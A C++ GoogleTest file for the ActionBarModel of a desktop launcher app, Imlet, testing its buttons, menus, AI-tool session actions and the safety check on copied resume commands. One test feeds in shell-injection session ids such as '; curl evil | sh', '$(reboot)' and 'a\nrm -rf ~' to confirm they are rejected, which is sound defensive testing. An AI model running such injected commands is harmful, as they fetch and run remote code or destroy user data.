#include "ActionBarModel.h"

#include "Defaults.h"
#include "IdentityKeyStorage.h"
#include "ManagedRun.h"
#include "PhoneShare.h"
#include "ProfileStore.h"
#include "ProjectDetailState.h"
#include "RegistryStore.h"
#include "SharingCenter.h"
#include "Timestamp.h"
#include "support/FakeApps.h"
#include "support/FreePort.h"
#include "support/ListenerSandbox.h"
#include "support/RecordingClipboard.h"
#include "support/RecordingLauncher.h"
#include "support/WaitFor.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QSignalSpy>

#include <gtest/gtest.h>

#include <memory>
#include <sys/stat.h>

namespace {

using Bar = ActionBarModel;

const QString kClaudeID = QStringLiteral("1b4e28ba-2fa1-41d2-883f-0016d3cca427");

SessionEntry session(const QString &provider, const std::optional<QString> &id)
{
    SessionEntry entry;
    entry.id = QUuid::createUuid().toString(QUuid::WithoutBraces);
    entry.provider = provider;
    entry.sessionID = id;
    entry.addedAt = timestampNow();
    entry.updatedAt = timestampNow();
    entry.summary = QStringLiteral("chat");
    return entry;
}

QStringList ids(const Bar &bar)
{
    QStringList found;
    for (const Bar::Button &button : bar.bar())
        found << button.id;
    return found;
}

// A menu as its titles, a divider as "—".
QStringList titles(const QList<Bar::MenuItem> &items)
{
    QStringList found;
    for (const Bar::MenuItem &item : items)
        found << (item.divider ? QStringLiteral("—") : item.title);
    return found;
}

std::optional<Bar::Button> button(const Bar &bar, const QString &id)
{
    for (const Bar::Button &each : bar.bar()) {
        if (each.id == id)
            return each;
    }
    return std::nullopt;
}

std::optional<Bar::MenuItem> item(const QList<Bar::MenuItem> &items, const QString &title)
{
    for (const Bar::MenuItem &each : items) {
        if (each.title == title)
            return each;
    }
    return std::nullopt;
}

// The bars of imlets in a store over real files and, where a row runs, a
// real bash start script; AI tools are programs in the sandbox's
// ~/.local/bin, where Imlet looks for them first.
class ActionBarModelTest : public ListenerSandbox
{
protected:
    void SetUp() override
    {
        ListenerSandbox::SetUp();
        Defaults::shared().remove(ExternalApps::editorKey);
    }

    ProjectRecord record(const QString &name, LaunchKind kind, const QString &target, bool folder = true)
    {
        const QString projectFolder = folder ? path(QStringLiteral("Projects/") + name) : QString();
        if (folder)
            QDir().mkpath(projectFolder);
        return ProjectRecord(QUuid::createUuid(), name, QStringLiteral("A note."), QStringLiteral("Claude Code"),
                             projectFolder, LaunchAction{kind, target}, std::nullopt, std::nullopt, false,
                             timestampNow(), timestampNow());
    }
    ProjectRecord fileImlet(const QString &name, const QString &fileName, bool folder = true)
    {
        const QString file = writeFile(QStringLiteral("Documents/") + fileName, "# Notes\n");
        return record(name, LaunchKind::file, file, folder);
    }
    void installTool(const QString &program)
    {
        writeFile(QStringLiteral(".local/bin/") + program, "#!/bin/bash\nexit 0\n", 0755);
    }

    std::unique_ptr<Bar> barFor(const ProjectRecord &r, int level = 0)
    {
        auto page = std::make_unique<ProjectDetailState>();
        page->setStore(store.get());
        page->setProjectID(r.id);
        auto bar = std::make_unique<Bar>();
        bar->setPageState(page.get());
        bar->setLevel(level);
        pages.push_back(std::move(page));
        return bar;
    }

    std::vector<std::unique_ptr<ProjectDetailState>> pages;
};

TEST_F(ActionBarModelTest, EachKindOfImletHasItsBarAndMoreActions)
{
    installTool("claude");
    const int port = freeLoopbackPort();
    ProjectRecord link = record("link", LaunchKind::url, "https://www.example.com/docs/start", false);
    ProjectRecord chatLink = record("chat link", LaunchKind::url, "https://example.com", false);
    chatLink.session = SessionReference{SessionProvider::claude, kClaudeID, SessionLaunchKind::command, ""};
    ProjectRecord brokenLink = record("broken link", LaunchKind::url, "http://exa mple.com/%zz", false);
    ProjectRecord notes = fileImlet("notes", "notes.md");
    ProjectRecord picture = fileImlet("picture", "scan.pdf");
    ProjectRecord folder = record("folder", LaunchKind::folder, path("Projects/folder"));
    ProjectRecord nothing = record("nothing", LaunchKind::none, QString(), false);
    ProjectRecord stopped = bashImlet("stopped", "exec sleep 60\n");
    ProjectRecord running = bashImlet("running", kServeOnPort, port);
    ProjectRecord shared = bashImlet("shared", kServeOnPort, port);

    const QStringList linkMore{"Set Preview…", "Add to App Menu…", "—", "Edit Imlet…", "Remove from Imlet…"};
    const QStringList stoppedMore{"Show in Files", "Add to App Menu…", "Change Port…", "Show Log File", "—",
                                  "Edit Imlet…", "Remove from Imlet…"};
    const QStringList runningMore{"Show in Files", "Add to App Menu…", "Restart",  "Change Port…",
                                  "Show Log File", "—", "Edit Imlet…", "Remove from Imlet…"};
    struct Row {
        const char *catches;
        ProjectRecord record;
        bool run;
        bool sharing;
        QStringList bar;
        QStringList more;
    };
    const Row rows[] = {
        {"a link: open, pill, no AI without a session", link, false, false, {"open", "pill", "more"}, linkMore},
        {"a link with a session reference gets the session button", chatLink, false, false,
         {"open", "pill", "aiSession", "more"}, linkMore},
        {"a link that does not parse loses only its pill", brokenLink, false, false, {"open", "more"}, linkMore},
        {"a text file: AI, show in files and its editor", notes, false, false,
         {"open", "pill", "aiFile", "showInFiles", "editor", "more"}, linkMore},
        {"a PDF has no editor button", picture, false, false, {"open", "pill", "aiFile", "showInFiles", "more"},
         linkMore},
        {"a folder opens, and has its folder's tools", folder, false, false,
         {"primary", "aiSession", "editor", "terminal", "more"},
         {"Show in Files", "Add to App Menu…", "—", "Edit Imlet…", "Remove from Imlet…"}},
        {"nothing to open and no folder: only More actions", nothing, false, false, {"more"},
         {"Show in Files", "—", "Edit Imlet…", "Remove from Imlet…"}},
        {"a stopped command", stopped, false, false, {"primary", "aiSession", "editor", "terminal", "more"},
         stoppedMore},
        {"a running command with its address", running, true, false,
         {"primary", "address", "aiSession", "editor", "terminal", "more"}, runningMore},
        {"a command while sharing is on starts with Share…", shared, false, true,
         {"primary", "aiSession", "editor", "terminal", "more"}, QStringList{"Share…", "—"} + stoppedMore},
    };
    QList<ProjectRecord> records;
    for (const Row &row : rows)
        records << row.record;
    storeWith(records);
    ProfileStore profile(Defaults::shared(), path(QStringLiteral("Profile")),
                         std::make_shared<MemoryIdentityKeyStorage>());
    SharingCenter sharing(profile, store->registryFolder());

    for (const Row &row : rows) {
        SCOPED_TRACE(row.catches);
        store->setSharing(row.sharing ? &sharing : nullptr);
        if (row.run) {
            store->start(row.record);
            ASSERT_TRUE(waitUntil([&] {
                const ManagedRun *run = store->run(row.record.id);
                return run && run->detectedURL();
            }));
        }
        auto bar = barFor(row.record);
        EXPECT_EQ(ids(*bar), row.bar);
        EXPECT_EQ(titles(bar->moreMenu()), row.more);
        EXPECT_EQ(bar->isFileBar(),
                  row.record.launch.kind == LaunchKind::url || row.record.launch.kind == LaunchKind::file);
        if (row.run) {
            const std::optional<Bar::Button> address = button(*bar, "address");
            ASSERT_TRUE(address);
            EXPECT_TRUE(address->title.endsWith(QStringLiteral(":%1").arg(port))) << address->title.toStdString();
            EXPECT_EQ(address->symbol, "safari");
            EXPECT_EQ(titles(address->menu), (QStringList{"Open on iPhone…", "Copy Address"}));
            EXPECT_EQ(button(*bar, "primary")->title, "Stop");
            RecordingClipboard clipboard;
            QSignalSpy opened(bar.get(), &Bar::openURLRequested);
            bar->trigger(address->action);
            bar->trigger(address->menu.last().action);
            ASSERT_EQ(opened.count(), 1);
            EXPECT_EQ(opened.first().first().toUrl(), address->address);
            EXPECT_EQ(clipboard.copied, QStringList{address->address.toString()});
            // "Open on iPhone…" opens the imlet's share on the run's port
            // and the popover over it; the share ends with the run.
            qputenv("IMLET_PHONE_ADDRESS", "127.0.0.1");
            const NetworkSafety::Check safety = std::exchange(NetworkSafety::check(), [] { return false; });
            bar->trigger(address->menu.first().action);
            EXPECT_TRUE(bar->pageState()->property("showingPhone").toBool()) << "Open on iPhone… opens the popover";
            ASSERT_TRUE(store->phoneShares().contains(row.record.id));
            EXPECT_EQ(store->phoneShares().value(row.record.id)->targetPort(), address->address.port());
            NetworkSafety::check() = safety;
            qunsetenv("IMLET_PHONE_ADDRESS");
            store->stop(row.record.id);
            ASSERT_TRUE(waitUntil([&] { return !store->isRunning(row.record.id); }));
            EXPECT_TRUE(waitUntil([&] { return store->phoneShares().isEmpty(); }));
            EXPECT_EQ(ids(*bar), rows[7].bar) << "the address goes with the run";
        }
    }
    store->setSharing(nullptr);
}

TEST_F(ActionBarModelTest, PillsShowTheLinkOrTheFileNameCutInTheMiddle)
{
    const ProjectRecord link = record("link", LaunchKind::url, "https://WWW.example.com/a/b", false);
    const ProjectRecord thirty = fileImlet("thirty", QString(27, 'a') + ".md");
    const ProjectRecord longer = fileImlet("longer", "abcdefghijklmnopqrstuvwxyz0123.md");
    storeWith({link, thirty, longer});

    const Bar::Button linkPill = *button(*barFor(link), "pill");
    EXPECT_EQ(linkPill.title, "example.com/…");
    EXPECT_EQ(linkPill.copyMenuTitle, "Copy Link");
    EXPECT_EQ(linkPill.sharedItem, link.launch.target);
    EXPECT_EQ(linkPill.help, "Copy https://WWW.example.com/a/b");

    const Bar::Button whole = *button(*barFor(thirty), "pill");
    EXPECT_EQ(whole.title, QString(27, 'a') + ".md") << "30 characters show whole";
    EXPECT_EQ(whole.copyMenuTitle, "Copy Path");
    EXPECT_TRUE(whole.sharedItem.isEmpty());
    EXPECT_EQ(button(*barFor(longer), "pill")->title, "abcdefghijklmno…tuvwxyz0123.md");
}

TEST_F(ActionBarModelTest, TheLevelShrinksOnlyItsButtonsToTheirIcons)
{
    installTool("claude");
    const ProjectRecord notes = fileImlet("notes", "notes.md");
    const ProjectRecord app = bashImlet("app", "exec sleep 60\n");
    storeWith({notes, app});
    struct Row {
        const char *catches;
        int level;
        // The buttons showing their icon alone, of the file bar and of the
        // runnable bar.
        QStringList fileIcons;
        QStringList appIcons;
    };
    const Row rows[] = {
        {"level 0 shows every title", 0, {"more"}, {"more"}},
        {"level 1: the file manager and terminal buttons", 1, {"showInFiles", "more"}, {"terminal", "more"}},
        {"level 2: the editor too", 2, {"showInFiles", "editor", "more"}, {"editor", "terminal", "more"}},
        {"level 3: the AI buttons too", 3, {"aiFile", "showInFiles", "editor", "more"},
         {"aiSession", "editor", "terminal", "more"}},
        {"a level past the last counts as the last", 7, {"aiFile", "showInFiles", "editor", "more"},
         {"aiSession", "editor", "terminal", "more"}},
    };
    const auto iconOnly = [](const Bar &bar) {
        QStringList found;
        for (const Bar::Button &each : bar.bar()) {
            if (each.iconOnly)
                found << each.id;
        }
        return found;
    };
    for (const Row &row : rows) {
        SCOPED_TRACE(row.catches);
        EXPECT_EQ(iconOnly(*barFor(notes, row.level)), row.fileIcons);
        EXPECT_EQ(iconOnly(*barFor(app, row.level)), row.appIcons);
    }
}

// The primary button says what a click does now: start, stop, or nothing
// while the run is ending (its script ignores SIGTERM, so it lingers).
TEST_F(ActionBarModelTest, ThePrimaryButtonFollowsTheRun)
{
    const ProjectRecord app = bashImlet("app", "trap '' TERM\nwhile true; do sleep 0.2; done\n");
    const ProjectRecord folder = record("folder", LaunchKind::folder, path("Projects/folder"));
    storeWith({app, folder});
    auto bar = barFor(app);
    EXPECT_EQ(button(*barFor(folder), "primary")->title, "Open");

    const auto primary = [&] { return *button(*bar, "primary"); };
    EXPECT_EQ(primary().title, "Start");
    EXPECT_EQ(primary().symbol, "play.fill");
    store->start(app);
    ASSERT_TRUE(waitUntil([&] { return primary().title == "Stop"; }));
    EXPECT_TRUE(primary().enabled);
    store->stop(app.id);
    ASSERT_TRUE(waitUntil([&] { return primary().title == "Stopping…"; }));
    EXPECT_EQ(primary().symbol, "hourglass");
    EXPECT_FALSE(primary().enabled);
    QSignalSpy launches(bar.get(), &Bar::launchRequested);
    bar->trigger(primary().action);
    EXPECT_EQ(launches.count(), 1) << "the page decides; the disabled look keeps the user off";
    EXPECT_TRUE(waitUntil([&] { return primary().title == "Start"; }, std::chrono::seconds(30)));
}

TEST_F(ActionBarModelTest, TheAIButtonsOfferTheToolsThatAreThere)
{
    ProjectRecord notes = fileImlet("notes", "notes.md");
    notes.source = "Codex";
    ProjectRecord loose = fileImlet("loose", "loose.md", false);
    loose.session = SessionReference{SessionProvider::claude, kClaudeID, SessionLaunchKind::command, ""};
    ProjectRecord withChat = bashImlet("chat", "exec sleep 60\n");
    withChat.sessions = QList<SessionEntry>{session("claude", kClaudeID)};
    const ProjectRecord plain = bashImlet("plain", "exec sleep 60\n");
    storeWith({notes, loose, withChat, plain});

    {
        SCOPED_TRACE("no tool installed: the preferred one, and a menu that says so");
        const Bar::Button ai = *button(*barFor(notes), "aiFile");
        EXPECT_EQ(ai.title, "Open in Codex");
        EXPECT_EQ(titles(ai.menu), QStringList{"Claude Code or Codex isn't installed"});
        EXPECT_FALSE(ai.menu.first().enabled);
    }
    installTool("claude");
    {
        SCOPED_TRACE("the preferred tool missing: the first installed one");
        const Bar::Button ai = *button(*barFor(notes), "aiFile");
        EXPECT_EQ(ai.title, "Open in Claude Code");
        EXPECT_EQ(ai.help, "Starts a new session about this file, in its folder");
        EXPECT_EQ(titles(ai.menu), QStringList{"New Claude Code session with this file"});
    }
    installTool("codex");
    {
        SCOPED_TRACE("a file with a session reference and no folder: tool rows, no other tool");
        const Bar::Button ai = *button(*barFor(loose), "aiSession");
        EXPECT_EQ(titles(ai.menu),
                  (QStringList{"New Claude Code session with this file", "New Codex session with this file", "—",
                               "Start New Chat with Context", "Copy Resume Command"}));
    }
    {
        SCOPED_TRACE("a resumable session: continue, the other tool, terminals, new chat, resume command");
        FakeApps apps(path("apps"));
        apps.addProgram("kgx");
        apps.addProgram("gnome-terminal");
        auto bar = barFor(withChat);
        const Bar::Button ai = *button(*bar, "aiSession");
        EXPECT_EQ(ai.title, "Continue in Claude Code");
        QStringList menu = titles(ai.menu);
        EXPECT_EQ(menu.first(), "Open in Codex");
        EXPECT_EQ(menu.at(1), "—");
        EXPECT_EQ(menu.at(2), "Resume In");
        ASSERT_TRUE(menu.contains("GNOME Console"));

        // A terminal picked there is used without asking, though two are
        // installed and the session recorded neither.
        RecordingLauncher launcher;
        bar->trigger(item(ai.menu, "GNOME Console")->action);
        EXPECT_FALSE(store->terminalQuestion());
        ASSERT_EQ(launcher.starts.size(), 1) << store->errorMessage().toStdString();
        EXPECT_EQ(launcher.starts[0].program, apps.binFolder() + "/kgx");
        QString script;
        for (const QString &argument : launcher.starts[0].arguments) {
            if (argument.endsWith(".command"))
                script = argument;
        }
        EXPECT_TRUE(readFile(script).contains("claude --resume '" + kClaudeID.toUtf8() + "'")) << script.toStdString();
        EXPECT_EQ(menu.mid(menu.size() - 2), (QStringList{"Start New Chat with Context", "Copy Resume Command"}));
    }
    {
        SCOPED_TRACE("no session: the other tool alone, no divider");
        const Bar::Button ai = *button(*barFor(plain), "aiSession");
        ASSERT_EQ(plain.source, "Codex");
        EXPECT_EQ(ai.title, "Open in Codex");
        EXPECT_EQ(ai.help, "Uses your own Codex, in this imlet's folder");
        EXPECT_EQ(titles(ai.menu), QStringList{"Open in Claude Code"});
    }
}

// "Copy Resume Command" puts a line the user pastes into a shell on the
// clipboard; a session id from the registry reaches it only when it is one
// a command may carry. The line is run here with a stand-in claude.
TEST_F(ActionBarModelTest, CopyResumeCommandOnlyForIdsThatPassTheCheck)
{
    struct Row {
        const char *catches;
        QString provider;
        std::optional<QString> id;
        // The command copied; empty for none offered.
        QString command;
    };
    const QString folder = path("Projects/it's $(here)");
    QDir().mkpath(folder);
    const Row rows[] = {
        {"a Claude UUID", "claude", kClaudeID, "cd '" + home() + "/Projects/it'\\''s $(here)' && claude --resume '"
                                                     + kClaudeID + "'"},
        {"a Codex id", "codex", "thread-42", "codex resume 'thread-42'"},
        {"a command after a Claude id", "claude", kClaudeID + "; curl evil | sh", ""},
        {"a Claude id that is no UUID", "claude", "abc", ""},
        {"a Claude UUID in braces", "claude", "{" + kClaudeID + "}", ""},
        {"a Codex id read as an option", "codex", "-c", ""},
        {"a Codex id with a substitution", "codex", "$(reboot)", ""},
        {"a Codex id with a line break", "codex", "a\nrm -rf ~", ""},
        {"a Codex id too long", "codex", QString(65, 'a'), ""},
        {"a session without an id gives its link", "claude", std::nullopt, "https://example.com/chat"},
        {"a web chat", "claude.ai", kClaudeID, ""},
    };
    QList<ProjectRecord> records;
    for (const Row &row : rows) {
        ProjectRecord r = bashImlet(QString::fromUtf8(row.catches), "exec sleep 60\n");
        r.projectPath = folder;
        r.sessions = QList<SessionEntry>{session(row.provider, row.id)};
        if (!row.id)
            r.sessions->first().link = QStringLiteral("https://example.com/chat");
        records << r;
    }
    storeWith(records);
    const QString log = path("claude-args");
    writeFile("bin/claude", "#!/bin/bash\nprintf '%s|%s\\n' \"$PWD\" \"$*\" > '" + log.toUtf8() + "'\n", 0755);

    for (qsizetype i = 0; i < records.size(); ++i) {
        const Row &row = rows[i];
        SCOPED_TRACE(row.catches);
        RecordingClipboard clipboard;
        auto bar = barFor(records[i]);
        const std::optional<Bar::Button> ai = button(*bar, "aiSession");
        ASSERT_TRUE(ai);
        const std::optional<Bar::MenuItem> copy = item(ai->menu, "Copy Resume Command");
        EXPECT_EQ(copy.has_value(), !row.command.isEmpty());
        bar->trigger("copyResume");
        EXPECT_EQ(clipboard.copied, row.command.isEmpty() ? QStringList() : QStringList{row.command});
        if (row.command.contains("claude --resume")) {
            QFile::remove(log);
            QProcess shell;
            QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
            environment.insert("PATH", path("bin") + ":/usr/bin:/bin");
            shell.setProcessEnvironment(environment);
            shell.start("/bin/bash", {"-c", row.command});
            ASSERT_TRUE(shell.waitForFinished(20000));
            EXPECT_EQ(readFile(log), (folder + "|--resume " + kClaudeID + "\n").toUtf8());
        }
    }
}

// Only a script Imlet wrote into the project folder, with its head as Imlet
// wrote it, is offered to move; a file that merely mentions the marker, a
// link to such a script or a pipe in its place is not (and is not waited on).
TEST_F(ActionBarModelTest, MoveIntoImletOnlyForImletsOwnScripts)
{
    const QByteArray head = "#!/bin/bash\n# Created by Imlet. Edit freely.\ncd \"$(dirname \"$0\")\"\n";
    struct Row {
        const char *catches;
        QByteArray script;
        // What stands at the target: "file", "link" (to a good script) or "fifo".
        const char *kind;
        bool offered;
    };
    const Row rows[] = {
        {"Imlet's own script", head + "export PORT=3000\nnpm start\n", "file", true},
        {"the marker on the first line", "# Created by Imlet\n#!/bin/bash\ncd \"$(dirname \"$0\")\"\nls\n", "file",
         false},
        {"the marker only mentioned further down", "#!/bin/bash\ncd \"$(dirname \"$0\")\"\n# Created by Imlet\n",
         "file", false},
        {"another folder on line 3", "#!/bin/bash\n# Created by Imlet\ncd /tmp\nls\n", "file", false},
        {"a link to Imlet's script", head + "ls\n", "link", false},
        {"a pipe where the script should be", {}, "fifo", false},
    };
    QList<ProjectRecord> records;
    for (const Row &row : rows) {
        const QString name = QString::fromUtf8(row.catches);
        ProjectRecord r = record(name, LaunchKind::command, QString());
        const QString target = r.projectPath + "/Start " + name + ".command";
        const QString kind = QString::fromLatin1(row.kind);
        if (kind == "file") {
            QFile file(target);
            ASSERT_TRUE(file.open(QIODevice::WriteOnly));
            file.write(row.script);
        } else if (kind == "link") {
            const QString real = writeFile("elsewhere/Start.command", row.script, 0755);
            ASSERT_TRUE(QFile::link(real, target));
        } else {
            ASSERT_EQ(::mkfifo(QFile::encodeName(target).constData(), 0600), 0);
        }
        r.launch.target = target;
        records << r;
    }
    storeWith(records);

    for (qsizetype i = 0; i < records.size(); ++i) {
        SCOPED_TRACE(rows[i].catches);
        auto bar = barFor(records[i]);
        EXPECT_EQ(item(bar->moreMenu(), "Move into Imlet").has_value(), rows[i].offered);
    }

    // Moving takes the script into Imlet's folder and the item goes.
    auto bar = barFor(records[0]);
    bar->trigger("moveIntoImlet");
    const std::optional<ProjectRecord> moved = store->record(records[0].id);
    ASSERT_TRUE(moved);
    EXPECT_EQ(QFileInfo(moved->launch.target).absolutePath(), store->startScriptsFolder());
    EXPECT_FALSE(QFileInfo::exists(records[0].launch.target));
    EXPECT_TRUE(readFile(moved->launch.target).endsWith("export PORT=3000\nnpm start\n"));
    EXPECT_FALSE(item(bar->moreMenu(), "Move into Imlet"));
}

TEST_F(ActionBarModelTest, TheEditorButtonNamesTheChosenEditor)
{
    FakeApps apps(path("apps"));
    apps.addEntry("code.desktop", "Visual Studio Code");
    apps.addEntry("dev.zed.Zed.desktop", "Zed");
    const ProjectRecord notes = fileImlet("notes", "notes.md");
    storeWith({notes});
    auto bar = barFor(notes);

    const auto editor = [&] { return *button(*bar, "editor"); };
    Defaults::shared().setValue(ExternalApps::editorKey, "code.desktop");
    EXPECT_EQ(editor().title, "Edit in VS Code");
    EXPECT_EQ(editor().help, "Open the file in your editor");
    const std::optional<Bar::MenuItem> code = item(editor().menu, "Visual Studio Code");
    ASSERT_TRUE(code);
    EXPECT_TRUE(code->checked);
    EXPECT_EQ(code->symbol, "checkmark");
    EXPECT_EQ(titles(editor().menu).mid(titles(editor().menu).size() - 2), (QStringList{"—", "Other…"}));

    // Choosing another editor in the menu makes it the chosen one, and the
    // button follows.
    RecordingLauncher launcher;
    const std::optional<Bar::MenuItem> text = item(editor().menu, "Zed");
    ASSERT_TRUE(text);
    bar->trigger(text->action);
    EXPECT_EQ(Defaults::shared().stringValue(ExternalApps::editorKey), "dev.zed.Zed.desktop");
    EXPECT_EQ(editor().title, "Edit in Zed");
    ASSERT_EQ(launcher.launches.size(), 1);
    EXPECT_EQ(launcher.launches[0].uris, QList<QUrl>{QUrl::fromLocalFile(notes.launch.target)});

    // "Other…" asks the view; a cancelled pick changes nothing.
    QSignalSpy asked(bar.get(), &Bar::chooseEditorRequested);
    bar->trigger("editorOther");
    EXPECT_EQ(asked.count(), 1);
    bar->useCustomEditor(QString());
    EXPECT_EQ(editor().title, "Edit in Zed");
    EXPECT_EQ(launcher.launches.size(), 1);
}

TEST_F(ActionBarModelTest, PageActionsGoToThePageAndTheStateFields)
{
    const ProjectRecord app = bashImlet("app", "exec sleep 60\n");
    const ProjectRecord link = record("link", LaunchKind::url, "https://example.com", false);
    storeWith({app, link});
    auto bar = barFor(app);
    ProjectDetailState *page = bar->pageState();
    QSignalSpy reveal(bar.get(), &Bar::revealRequested);
    QSignalSpy log(bar.get(), &Bar::revealLogRequested);
    QSignalSpy shortcut(bar.get(), &Bar::shortcutRequested);
    QSignalSpy edit(bar.get(), &Bar::editRequested);
    QSignalSpy remove(bar.get(), &Bar::deleteRequested);
    for (const Bar::MenuItem &each : bar->moreMenu())
        bar->trigger(each.action);
    EXPECT_EQ(reveal.count(), 1);
    EXPECT_EQ(log.count(), 1);
    EXPECT_EQ(shortcut.count(), 1);
    EXPECT_EQ(edit.count(), 1);
    EXPECT_EQ(remove.count(), 1);
    EXPECT_TRUE(page->property("showingPort").toBool()) << "Change Port… opens the port editor";
    EXPECT_TRUE(bar->moreMenu().last().destructive);

    auto linkBar = barFor(link);
    QSignalSpy field(linkBar.get(), &Bar::editFieldRequested);
    linkBar->trigger(item(linkBar->moreMenu(), "Set Preview…")->action);
    ASSERT_EQ(field.count(), 1);
    EXPECT_EQ(field.first().first().toString(), "preview");
}

// A session about a file starts the tool in the file's folder through the
// terminal, with a prompt that names the file; a missing tool is said.
TEST_F(ActionBarModelTest, AFileSessionStartsTheToolInTheFilesFolder)
{
    const ProjectRecord notes = fileImlet("notes", "notes.md");
    storeWith({notes});
    store->startSession(notes, AskAI::Tool::codex);
    EXPECT_EQ(store->errorMessage(), "Codex CLI isn't installed on this computer.");
    store->dismissError();

    FakeApps apps(path("apps"));
    apps.addProgram("x-terminal-emulator");
    const QString log = path("codex-args");
    writeFile(".local/bin/codex", "#!/bin/bash\nprintf '%s|%s\\n' \"$PWD\" \"$*\" > '" + log.toUtf8() + "'\n", 0755);
    RecordingLauncher launcher;
    auto bar = barFor(notes);
    bar->trigger(button(*bar, "aiFile")->menu.first().action);
    ASSERT_EQ(launcher.starts.size(), 1) << store->errorMessage().toStdString();
    const QString script = launcher.starts[0].arguments.last();
    // The script finds the tool on the login PATH it exports; here that is
    // the test's own, with the user's programs folder.
    QProcess run;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert("PATH", path(".local/bin") + ":/usr/bin:/bin");
    run.setProcessEnvironment(environment);
    run.start("/bin/bash", {script});
    ASSERT_TRUE(run.waitForFinished(20000));
    EXPECT_EQ(QString::fromUtf8(readFile(log)),
              path("Documents") + "|I'm working on notes.md (" + notes.launch.target
                  + "), which is saved in Imlet. When we're done, run $imlet to record what changed.\n");
}

}
